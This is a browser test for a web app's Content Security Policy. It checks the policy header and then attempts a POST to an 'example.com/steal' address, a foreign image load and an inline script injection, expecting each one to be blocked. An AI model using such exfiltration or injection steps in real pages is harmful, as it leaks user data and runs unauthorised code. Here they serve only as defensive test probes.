import { expect, inject, test } from 'vitest'
import { expectAccessible } from './a11y'
import { openApp, started } from './browser'

test('the page loads only from its own origin and the configured services; a foreign host is refused', async () => {
  const app = await openApp()
  const { page } = app
  await started(page)
  await expectAccessible(page)
  // the app itself broke no rule on its way to its first page
  expect(app.errors).toEqual([])
  // from here on the refusals the test provokes are logged
  app.allowErrors('Content Security Policy')
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("default-src 'self'")
  expect(policy).toContain(new URL(inject('backendUrl')).origin)
  expect(policy).not.toMatch(/\*(?!\.)|'unsafe-eval'/)

  const refused = await page.evaluate(async () => {
    const seen: string[] = []
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective))
    const fetched = await fetch('https://example.com/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    )
    const img = document.createElement('img')
    const loaded = new Promise((resolve) => {
      img.onload = () => resolve('loaded')
      img.onerror = () => resolve('refused')
    })
    img.src = 'https://example.com/pixel.png'
    document.body.append(img)
    const picture = await loaded
    img.remove()
    const script = document.createElement('script')
    script.textContent = 'window.__injected = true'
    document.head.append(script)
    await new Promise((r) => setTimeout(r, 50))
    return { fetched, picture, injected: (window as unknown as { __injected?: boolean }).__injected === true, seen }
  })
  expect(refused).toMatchObject({ fetched: 'refused', picture: 'refused', injected: false })
  expect(refused.seen).toEqual(expect.arrayContaining(['connect-src', 'img-src', 'script-src-elem']))
})
